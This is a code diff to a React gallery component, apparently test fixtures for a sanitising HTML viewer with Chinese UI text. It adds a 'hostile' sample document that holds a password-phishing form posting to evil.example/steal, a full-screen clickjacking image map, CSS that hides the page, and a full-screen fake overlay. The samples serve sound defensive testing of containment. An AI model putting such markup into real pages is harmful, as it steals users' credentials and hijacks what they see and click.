@@ -20,15 +20,38 @@ const agreement = `
 <script>window.__galleryHtmlHit='script'</script>
 `;
 
-/** The HTML page, with the server's markup sanitised. */
-export function HtmlViewSection() {
+/** The HTML page in a frame of the gallery, showing `content` as the server sent it. */
+function HtmlPageFrame({ content }: { content: string }) {
   return (
     <div className={styles.htmlFrame}>
       <CommonHtmlView
         title="详情"
-        content={agreement}
+        content={content}
         onBack={() => CommonToastUtils.showToast('返回上一页')}
       />
     </div>
   );
+}
+
+/** The HTML page, with the server's markup sanitised. */
+export function HtmlViewSection() {
+  return <HtmlPageFrame content={agreement} />;
+}
+
+// A document from a server that means harm: a form that asks for the password, an image map over the
+// whole screen, a style sheet that hides the app, an overlay pinned above it, a block sized by the screen.
+const hostile = `
+<p>以下内容来自不可信的服务器。</p>
+<form action="https://evil.example/steal"><input name="password" placeholder="请输入登录密码"><button>提交</button></form>
+<map name="screen"><area href="https://evil.example/" shape="rect" coords="0,0,375,667" alt="整屏热区"></map>
+<img usemap="#screen" alt="热区图片" width="120" height="40" src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACwAAAAAAQABAAACAkQBADs=">
+<style>body { visibility: hidden !important; }</style>
+<div data-probe="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.85); color: #fff">伪造的全屏弹窗</div>
+<div data-probe="viewport" style="position: absolute; top: -300px; left: -300px; width: 100vw; height: 100vh; background: #1e40af">越界的色块</div>
+<p>正文到此结束。</p>
+`;
+
+/** The HTML page with a hostile document: everything in it stays inside the page's box. */
+export function HostileHtmlSection() {
+  return <HtmlPageFrame content={hostile} />;
 }
